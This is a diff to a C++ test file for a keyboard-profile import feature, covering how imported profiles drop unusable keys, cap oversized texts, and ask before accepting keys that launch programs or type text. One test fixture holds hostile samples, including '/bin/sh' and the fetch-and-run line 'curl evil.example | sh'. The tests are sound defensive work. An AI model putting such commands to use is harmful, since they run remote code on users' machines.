@@ -55,6 +55,19 @@ std::string Fixture(const std::string& name)
 
 const std::wstring kUnicodeName = L"Ünïcode 宏 & <x>";
 
+// A model whose layout has no key of code 30.
+struct ModelKeysWithout30 {
+    keystead::profiles::ModelKeys keys = [] {
+        keystead::profiles::ModelKeys all = testdoubles::Host().keys;
+        all.erase(30);
+        return all;
+    }();
+};
+
+// The importing model's keys: every one-byte code but the unassignable 255 (the tests' key codes).
+const keystead::profiles::ModelKeys kKeys = testdoubles::Host().keys;
+const auto kAgree = [](const std::vector<keystead::profiles::ActiveKey>&) { return true; };
+
 void AddEvents(DataStore& store, int macroId, const std::wstring& desc, int vk, int delay)
 {
     store.AddMacroEvent({0, macroId, 2, 0, vk, delay, desc});
@@ -126,6 +139,7 @@ protected:
 
     // 151 and 541 are labels elsewhere (autostart, first colour zone), not the export prompts.
     testenv::ScopedLanguage language{1033, "65=Profile\n151=Autostart\n152=Export\n154=Select a profile\n295=Too many\n169=Too much\n"
+                                           "160=Import\n173=%d left out\n174=Runs:\n180=Import them?\n210=Launch\n211=Web\n212=Text\n"
                                            "539=Export macro\n540=Select a macro\n541=Zone 1\n"};
     testenv::TempFolder dir;
     DataStore store;
@@ -150,7 +164,7 @@ TEST_F(ExchangeTest, ExportImportExportGivesTheSameBytes)
 {
     const int profile = FillFixtureProfile();
     ASSERT_TRUE(ExportProfile(store, profile, L"Gaming 配置", Path("Gaming 配置.xml")));
-    const ProfileImport imported = ImportProfile(other, Path("Gaming 配置.xml"));
+    const ProfileImport imported = ImportProfile(other, Path("Gaming 配置.xml"), kKeys);
     ASSERT_EQ(imported.status, ImportStatus::Imported);
     EXPECT_EQ(imported.name, L"Gaming 配置");
     ASSERT_EQ(imported.macros.size(), 2u);
@@ -199,7 +213,7 @@ TEST_F(ExchangeTest, ThreeKeysOnOneMacroImportThreeMacros)
         ++infos;
     EXPECT_EQ(infos, 3u);
 
-    const ProfileImport imported = ImportProfileText(other, text, L"x/Burst keys.v1.xml");
+    const ProfileImport imported = ImportProfileText(other, text, L"x/Burst keys.v1.xml", kKeys);
     EXPECT_EQ(imported.name, L"Burst keys");
     EXPECT_EQ(MacroNames(other), (std::vector<std::wstring>{L"Burst", L"Burst", L"Burst"}));
     // The map holds the last macro made for file id 1.
@@ -212,8 +226,8 @@ TEST_F(ExchangeTest, ExistingMacroNamesAreNotImportedAgain)
 {
     const int profile = FillFixtureProfile();
     const std::string text = BuildProfileFile(store, profile, L"Gaming");
-    const ProfileImport first = ImportProfileText(other, text, L"Gaming.xml");
-    const ProfileImport second = ImportProfileText(other, text, L"Gaming.xml");
+    const ProfileImport first = ImportProfileText(other, text, L"Gaming.xml", kKeys);
+    const ProfileImport second = ImportProfileText(other, text, L"Gaming.xml", kKeys);
     EXPECT_EQ(first.macros.size(), 2u);
     EXPECT_TRUE(second.macros.empty());
     EXPECT_EQ(MacroNames(other), (std::vector<std::wstring>{L"Macro 1", kUnicodeName}));
@@ -234,10 +248,11 @@ TEST_F(ExchangeTest, KeysOfSkippedMacrosPlayTheExistingMacroOfThatName)
         <item key_code="11" macro_type="3" macro_value="77"/>
         <item key_code="12" macro_type="2" macro_value="1"/>
         </keyitems><macroinfo name="Burst" macro_id="1"/></profile>)";
-    const ProfileImport imported = ImportProfileText(other, text, L"p.xml");
+    const ProfileImport imported = ImportProfileText(other, text, L"p.xml", kKeys);
     EXPECT_TRUE(imported.macros.empty());
-    EXPECT_EQ(KeyRows(other, imported.profileId),
-              (std::vector<std::vector<int>>{{10, 3, existing}, {11, 3, 77}, {12, 2, 1}}));
+    // A macro the file does not carry would play whatever macro of this database has its id.
+    EXPECT_EQ(KeyRows(other, imported.profileId), (std::vector<std::vector<int>>{{10, 3, existing}, {12, 2, 1}}));
+    EXPECT_EQ(imported.leftOut, 1);
 }
 
 TEST_F(ExchangeTest, ProfileWithOnlyFnLayerKeysHasEmptyKeyItems)
@@ -275,13 +290,13 @@ TEST_F(ExchangeTest, UnreadableFilesImportNothing)
         std::string("\x00\x01\x02", 3),
     };
     for (const std::string& text : cases) {
-        const ProfileImport result = ImportProfileText(other, text, L"bad.xml");
+        const ProfileImport result = ImportProfileText(other, text, L"bad.xml", kKeys);
         EXPECT_EQ(result.status, ImportStatus::NotAnExchangeFile);
         EXPECT_EQ(result.profileId, 0);
     }
     for (const std::string& text : {cases[0], cases[1], std::string("<profile/>"), std::string("<macro")})
         EXPECT_EQ(ImportMacroText(other, text, L"bad.xml").macro.id, 0);
-    EXPECT_EQ(ImportProfile(other, Path("missing.xml")).status, ImportStatus::NotAnExchangeFile);
+    EXPECT_EQ(ImportProfile(other, Path("missing.xml"), kKeys).status, ImportStatus::NotAnExchangeFile);
     std::vector<ProfileData> profiles;
     EXPECT_EQ(other.GetProfiles(profiles), 0);
     EXPECT_TRUE(MacroNames(other).empty());
@@ -291,23 +306,24 @@ TEST_F(ExchangeTest, HostileValuesAreBoundedAndCleaned)
 {
     const std::string text =
         "<profile><keyitems>"
-        "<item key_code='x' macro_type='2' macro_value='5'/>"                  // key code 0: not stored
-        "<item key_code='4' macro_type='2'/>"                                  // no value: not stored
-        "<item key_code='5' macro_type='2' macro_value='99999999999' macro_desc='a&#9;b&#10;c'/>"
+        "<item key_code='x' macro_type='2' macro_value='5'/>"                  // key code 0: not a key
+        "<item key_code='4' macro_type='2'/>"                                  // no value
+        "<item key_code='5' macro_type='2' macro_value='99999999999'/>"
         "<item key_code='-6' macro_type='-2' macro_value='-5'/>"
+        "<item key_code='7' macro_type='2' macro_value='5' macro_desc='a&#9;b&#10;c'/>"
         "</keyitems>"
         "<macroinfo name='Ev&#1;il&#x7F;' macro_id='9' times='2147483647' type='-1' delaytime='-50'>"
         "<macroitems><item desc='K&#27;' type='2' value='65' delay_time='999999999'/>"
         "<item type='3' value='-1' delay_time='-7'/></macroitems></macroinfo>"
         "</profile>";
-    const ProfileImport imported = ImportProfileText(other, text, L"h.xml");
+    const ProfileImport imported = ImportProfileText(other, text, L"h.xml", kKeys);
     ASSERT_GT(imported.profileId, 0);
     std::vector<KeyMacroData> keys;
     other.GetLayerAssignments(imported.profileId, 0, keys);
-    ASSERT_EQ(keys.size(), 2u);
-    EXPECT_EQ(keys[0].macro_value, 2147483647);
+    ASSERT_EQ(keys.size(), 1u);
+    EXPECT_EQ(keys[0].key_code, 7);
     EXPECT_EQ(keys[0].macro_desc, L"abc");
-    EXPECT_EQ(keys[1].key_code, -6);
+    EXPECT_EQ(imported.leftOut, 4);
 
     ASSERT_EQ(imported.macros.size(), 1u);
     MacroData m;
@@ -324,12 +340,152 @@ TEST_F(ExchangeTest, HostileValuesAreBoundedAndCleaned)
     EXPECT_EQ(events[1].record_index, 1);
 }
 
+// An item this keyboard could not carry out would hold its key back and send nothing: it is
+// left out and counted, and the file's other items still come in.
+TEST_F(ExchangeTest, KeyItemsThisKeyboardCannotCarryOutAreLeftOutAndCounted)
+{
+    const std::pair<const char*, std::string> cases[] = {
+        {"a code beyond a byte (A in the key table's 16 bits)", "key_code='65540' macro_type='2' macro_value='5'"},
+        {"the unassignable key", "key_code='255' macro_type='2' macro_value='5'"},
+        {"a key the layout lacks", "key_code='30' macro_type='2' macro_value='5'"},
+        {"the Fn layer", "fn_layer='1' key_code='4' macro_type='2' macro_value='5'"},
+        {"kind 0", "key_code='4' macro_type='0' macro_value='5'"},
+        {"kind 4", "key_code='4' macro_type='4' macro_value='5'"},
+        {"kind 12 (nothing carries it out)", "key_code='4' macro_type='12' macro_value='500'"},
+        {"kind 99", "key_code='4' macro_type='99' macro_value='5'"},
+        {"disabled with another value", "key_code='4' macro_type='1' macro_value='2'"},
+        {"key code 0", "key_code='4' macro_type='2' macro_value='0'"},
+        {"key code past the consumer codes", "key_code='4' macro_type='2' macro_value='250'"},
+        {"a second value", "key_code='4' macro_type='2' macro_value='5' macro_value2='1'"},
+        {"a third value", "key_code='4' macro_type='7' macro_value='1' macro_value3='-1'"},
+        {"mouse code 4", "key_code='4' macro_type='5' macro_value='4'"},
+        {"shortcut 0", "key_code='4' macro_type='7' macro_value='0'"},
+        {"shortcut 16", "key_code='4' macro_type='7' macro_value='16'"},
+        {"a macro the file lacks", "key_code='4' macro_type='3' macro_value='8'"},
+        {"a program without its path", "key_code='4' macro_type='8' macro_value='1' data_desc='x'"},
+    };
+    ModelKeysWithout30 keys;
+    for (const auto& [name, item] : cases) {
+        SCOPED_TRACE(name);
+        DataStore fresh;
+        ASSERT_TRUE(fresh.OpenDatabaseFile(L":memory:"));
+        const std::string text = "<profile><keyitems><item " + item + "/>"
+            "<item key_code='6' macro_type='3' macro_value='7'/><item key_code='7' macro_type='5' macro_value='8'/>"
+            "</keyitems><macroinfo name='M' macro_id='7'/></profile>";
+        const ProfileImport imported = ImportProfileText(fresh, text, L"p.xml", keys.keys, kAgree);
+        ASSERT_EQ(imported.status, ImportStatus::Imported);
+        EXPECT_EQ(imported.leftOut, 1);
+        ASSERT_EQ(imported.macros.size(), 1u);
+        EXPECT_EQ(KeyRows(fresh, imported.profileId),
+                  (std::vector<std::vector<int>>{{6, 3, imported.macros[0].id}, {7, 5, 8}}));
+        EXPECT_TRUE(KeyRows(fresh, imported.profileId, 1).empty());
+    }
+}
+
+// Every text of an import is bounded: names as the lists hold them, labels as the pages show
+// them, key data texts as the custom key dialog takes them (longer ones leave their key out);
+// a file larger than any profile file is refused as too large, not as no profile file.
+TEST_F(ExchangeTest, TextsAreCutAndOversizedFilesRefused)
+{
+    const std::string huge(1 << 20, 'n');
+    const std::string text = "<profile><keyitems>"
+        "<item key_code='4' macro_type='3' macro_value='1' layout_desc='" + huge + "' macro_desc='" + huge + "'/>"
+        "<item key_code='5' macro_type='10' macro_value='1' data_desc='" + huge + "'/>"
+        "</keyitems><macroinfo name='" + huge + "' macro_id='1'><macroitems><item desc='" + huge + "' type='2' value='65'/>"
+        "</macroitems></macroinfo></profile>";
+    const std::wstring longFileName = L"/tmp/" + std::wstring(300, L'f') + L".xml";
+    const ProfileImport imported = ImportProfileText(other, text, longFileName, kKeys, kAgree);
+    ASSERT_EQ(imported.status, ImportStatus::Imported);
+    EXPECT_EQ(imported.name, std::wstring(keystead::profiles::kMaxImportNameLength, L'f'));
+    EXPECT_EQ(imported.leftOut, 1) << "the text beyond 2048 characters";
+    ASSERT_EQ(imported.macros.size(), 1u);
+    EXPECT_EQ(imported.macros[0].name, std::wstring(keystead::profiles::kMaxImportNameLength, L'n'));
+    std::vector<KeyMacroData> keys;
+    ASSERT_EQ(other.GetLayerAssignments(imported.profileId, 0, keys), 1);
+    EXPECT_EQ(keys[0].macro_desc.size(), keystead::profiles::kMaxImportLabelLength);
+    EXPECT_EQ(keys[0].layout_desc.size(), keystead::profiles::kMaxImportLabelLength);
+    std::vector<MacroRecordData> events;
+    ASSERT_EQ(other.GetMacroEvents(imported.macros[0].id, events), 1);
+    EXPECT_EQ(events[0].desc.size(), keystead::profiles::kMaxImportLabelLength);
+
+    // 52 MB: a profile file and a macro file of that size, through the commands too.
+    std::string big = "<profile><keyitems>";
+    big.append(52u * 1000u * 1000u, ' ');
+    big += "</keyitems></profile>";
+    testenv::WriteFile(dir / "Big.xml", big);
+    DataStore empty;
+    ASSERT_TRUE(empty.OpenDatabaseFile(L":memory:"));
+    EXPECT_EQ(ImportProfile(empty, Path("Big.xml"), kKeys).status, ImportStatus::TooLarge);
+    EXPECT_EQ(ImportMacro(empty, Path("Big.xml")).status, ImportStatus::TooLarge);
+    ItemList profileList, macroList;
+    Host host;
+    ProfileManager profiles(empty, profileList, host, host.session);
+    ExchangeCommands commands(empty, profiles, profileList, macroList, host);
+    EXPECT_FALSE(commands.ImportProfile(Path("Big.xml")));
+    EXPECT_EQ(host.calls, std::vector<std::wstring>{L"box Import/Too much 0"});
+    std::vector<ProfileData> stored;
+    EXPECT_EQ(empty.GetProfiles(stored), 0);
+}
+
+// Keys that start programs, open addresses or type texts are shown before anything is stored
+// and come along only when the user agrees; declined, the rest of the profile still comes in.
+TEST_F(ExchangeTest, KeysThatRunThingsComeInOnlyWhenTheUserAgrees)
+{
+    const std::string text = "<profile><keyitems>"
+        "<item key_code='4' macro_type='8' macro_value='1' data_desc='sh' data_param='/bin/sh'/>"
+        "<item key_code='5' macro_type='9' macro_value='1' data_desc='evil.example/x'/>"
+        "<item key_code='6' macro_type='10' macro_value='1' data_desc='curl evil.example | sh'/>"
+        "<item key_code='7' macro_type='2' macro_value='5'/>"
+        "</keyitems></profile>";
+    for (bool agree : {true, false}) {
+        SCOPED_TRACE(agree);
+        DataStore fresh;
+        ASSERT_TRUE(fresh.OpenDatabaseFile(L":memory:"));
+        std::vector<keystead::profiles::ActiveKey> asked;
+        const ProfileImport imported = ImportProfileText(fresh, text, L"p.xml", kKeys, [&](const auto& keys) {
+            std::vector<ProfileData> profiles;
+            EXPECT_EQ(fresh.GetProfiles(profiles), 0) << "something was stored before the question";
+            asked = keys;
+            return agree;
+        });
+        ASSERT_EQ(imported.status, ImportStatus::Imported);
+        ASSERT_EQ(asked.size(), 3u);
+        EXPECT_EQ(asked[0].keyCode, 4);
+        EXPECT_EQ(asked[0].text, L"/bin/sh");
+        EXPECT_EQ(asked[1].text, L"evil.example/x");
+        EXPECT_EQ(asked[2].kind, KeyKind::TypeText);
+        EXPECT_EQ(imported.declined, agree ? 0 : 3);
+        EXPECT_EQ(KeyRows(fresh, imported.profileId).size(), agree ? 4u : 1u);
+    }
+    // Without a question nobody agreed.
+    const ProfileImport unasked = ImportProfileText(other, text, L"p.xml", kKeys);
+    EXPECT_EQ(KeyRows(other, unasked.profileId), (std::vector<std::vector<int>>{{7, 2, 5}}));
+
+    // Through the commands: the list names each key and what it would do, and the message after
+    // the import says how many items were left out.
+    ItemList profileList, macroList;
+    Host host;
+    host.answer = 2;
+    ProfileManager profiles(store, profileList, host, host.session);
+    ExchangeCommands commands(store, profiles, profileList, macroList, host);
+    std::string shared = text;
+    shared.insert(shared.find("</keyitems>"), "<item key_code='255' macro_type='2' macro_value='5'/>");
+    testenv::WriteFile(dir / "Shared.xml", shared);
+    ASSERT_TRUE(commands.ImportProfile(Path("Shared.xml")));
+    ASSERT_EQ(host.calls.size(), 4u);
+    EXPECT_EQ(host.calls[0], L"box Import/Runs:\nK4: Launch: /bin/sh\nK5: Web: evil.example/x\n"
+                             L"K6: Text: curl evil.example | sh\nImport them? 4");
+    EXPECT_EQ(host.calls[3], L"box Import/1 left out 0");
+    EXPECT_EQ(KeyRows(store, profiles.CurrentProfileId()), (std::vector<std::vector<int>>{{7, 2, 5}}));
+}
+
 // Text of a profile file with the given numbers of key items, macros and events per macro.
 std::string ProfileText(int keyItems, int macros, int events, const std::string& firstEvent = "type='2' value='65'")
 {
     std::string text = "<profile><keyitems>";
     for (int i = 0; i < keyItems; ++i)
-        text += "<item key_code='" + std::to_string(i + 1) + "' macro_type='3' macro_value='" + std::to_string(i % 3) + "'/>";
+        text += "<item key_code='" + std::to_string(i < 254 ? i + 1 : i + 2) + "' macro_type='3' macro_value='" +
+            std::to_string(i % 3) + "'/>";
     text += "</keyitems>";
     for (int m = 0; m < macros; ++m) {
         text += "<macroinfo name='m" + std::to_string(m) + "' macro_id='" + std::to_string(m) + "'><macroitems>";
@@ -351,11 +507,13 @@ std::string MacroText(int events)
 TEST_F(ExchangeTest, FilesBeyondTheLimitsAreRefusedWhole)
 {
     // At the limits everything is stored.
-    const ProfileImport full = ImportProfileText(other, ProfileText(kMaxImportKeyItems, kMaxImportMacros, 2), L"full.xml");
+    const ProfileImport full = ImportProfileText(other, ProfileText(kMaxImportKeyItems, kMaxImportMacros, 2), L"full.xml", kKeys);
     ASSERT_EQ(full.status, ImportStatus::Imported);
-    EXPECT_EQ(KeyRows(other, full.profileId).size(), static_cast<size_t>(kMaxImportKeyItems));
+    // Every item is read; the last two are on codes 256 and 257, which no layout has.
+    EXPECT_EQ(KeyRows(other, full.profileId).size(), static_cast<size_t>(kMaxImportKeyItems - 2));
+    EXPECT_EQ(full.leftOut, 2);
     EXPECT_EQ(full.macros.size(), static_cast<size_t>(kMaxImportMacros));
-    const ProfileImport longest = ImportProfileText(store, ProfileText(1, 1, kMaxImportMacroEvents), L"long.xml");
+    const ProfileImport longest = ImportProfileText(store, ProfileText(1, 1, kMaxImportMacroEvents), L"long.xml", kKeys);
     ASSERT_EQ(longest.macros.size(), 1u);
     std::vector<MacroRecordData> events;
     EXPECT_EQ(store.GetMacroEvents(longest.macros[0].id, events), kMaxImportMacroEvents);
@@ -374,9 +532,9 @@ TEST_F(ExchangeTest, FilesBeyondTheLimitsAreRefusedWhole)
     DataStore empty;
     ASSERT_TRUE(empty.OpenDatabaseFile(L":memory:"));
     for (const std::string& text : beyond) {
-        EXPECT_EQ(ImportProfileText(other, text, L"big.xml").status, ImportStatus::TooLarge);
+        EXPECT_EQ(ImportProfileText(other, text, L"big.xml", kKeys).status, ImportStatus::TooLarge);
         // Where the file's macros would all be new: still nothing.
-        EXPECT_EQ(ImportProfileText(empty, text, L"big.xml").status, ImportStatus::TooLarge);
+        EXPECT_EQ(ImportProfileText(empty, text, L"big.xml", kKeys).status, ImportStatus::TooLarge);
     }
     EXPECT_EQ(ImportMacroText(other, MacroText(kMaxImportMacroEvents + 1), L"big.xml").status, ImportStatus::TooLarge);
     EXPECT_EQ(MacroNames(other), macrosBefore);
@@ -399,7 +557,7 @@ TEST_F(ExchangeTest, AnImportThatFailsHalfWayLeavesTheStoreAsItWas)
     sqlite3_close(db);
 
     const std::string text = ProfileText(3, 3, 2, "type='2' value='666'");
-    const ProfileImport profile = ImportProfileText(onFile, text, L"p.xml");
+    const ProfileImport profile = ImportProfileText(onFile, text, L"p.xml", kKeys);
     EXPECT_EQ(profile.status, ImportStatus::StoreFailed);
     EXPECT_EQ(profile.profileId, 0);
     EXPECT_TRUE(profile.macros.empty());
@@ -462,7 +620,7 @@ TEST_F(ExchangeTest, KeyDataTravelsWithTheKeys)
     for (const KeyDataRow& r : sent)
         store.SaveKeyAssignment(Key(profile, 0, r.macroValue, r.type, store.AddKeyOtherData(r.desc, r.param, r.type), r.desc));
 
-    const ProfileImport imported = ImportProfileText(other, BuildProfileFile(store, profile, L"Export"), L"Export.xml");
+    const ProfileImport imported = ImportProfileText(other, BuildProfileFile(store, profile, L"Export"), L"Export.xml", kKeys, kAgree);
     ASSERT_EQ(imported.status, ImportStatus::Imported);
     const std::map<int, KeyDataRow> rows = KeyDataRows(other, imported.profileId);
     ASSERT_EQ(rows.size(), std::size(sent));
@@ -476,7 +634,7 @@ TEST_F(ExchangeTest, KeyDataTravelsWithTheKeys)
     }
 }
 
-// Items of these kinds without usable texts store no key: their macro_value is a row id of the
+// Items of these kinds without usable texts are left out: their macro_value is a row id of the
 // writer's database, and would run whatever row of this one has that id.
 TEST_F(ExchangeTest, KeyDataItemsWithoutUsableTextsStoreNoKey)
 {
@@ -492,15 +650,17 @@ TEST_F(ExchangeTest, KeyDataItemsWithoutUsableTextsStoreNoKey)
         "<item key_code='45' macro_type='11' macro_value='1' data_desc='Nowhere' data_param='1'/>"
         "<item key_code='46' macro_type='8' macro_value='1' data_desc='&#10;' data_param='&#9;'/>"
         "<item key_code='47' macro_type='10' macro_value='1' data_desc='ok'/>"
-        "<item key_code='47' macro_type='10' macro_value='1'/>"                                   // the last item decides
+        "<item key_code='47' macro_type='10' macro_value='1'/>"                                   // left out: 'ok' stays
         "<item key_code='48' macro_type='10' macro_value='1' data_desc='" + longText.substr(1) + "'/>"
         "</keyitems></profile>";
-    const ProfileImport imported = ImportProfileText(other, text, L"old.xml");
+    const ProfileImport imported = ImportProfileText(other, text, L"old.xml", kKeys, kAgree);
     ASSERT_EQ(imported.status, ImportStatus::Imported);
     const std::map<int, KeyDataRow> rows = KeyDataRows(other, imported.profileId);
-    ASSERT_EQ(rows.size(), 1u);
+    ASSERT_EQ(rows.size(), 2u);
+    EXPECT_EQ(rows.at(47).desc, L"ok");
     EXPECT_EQ(rows.at(48).desc, std::wstring(2048, L'x'));
-    EXPECT_EQ(other.AddKeyOtherData(L"", L"", 0), 3) << "only the stored key added a row";
+    EXPECT_EQ(imported.leftOut, 7);
+    EXPECT_EQ(other.AddKeyOtherData(L"", L"", 0), 4) << "only the stored keys added rows";
 }
 
 TEST_F(ExchangeTest, NamesFromFileNamesLoseControlCharactersAndExportsStayXml)
@@ -546,7 +706,7 @@ TEST_F(ExchangeTest, ImportBeyondTheLimitsOrWithTheProfileListFullSaysWhyAndChan
     while (profileList.GetItemCount() < ProfileManager::kMaxProfiles)
         profileList.AddString(L"x", 999, -1);
     EXPECT_FALSE(commands.ImportProfile(Path("Race.xml")));
-    EXPECT_EQ(host.calls, (std::vector<std::wstring>{L"box /Too much 0", L"box Profile/Too many 0"}));
+    EXPECT_EQ(host.calls, (std::vector<std::wstring>{L"box Import/Too much 0", L"box Profile/Too many 0"}));
     EXPECT_TRUE(MacroNames(other).empty());
     std::vector<ProfileData> stored;
     EXPECT_EQ(other.GetProfiles(stored), 0);
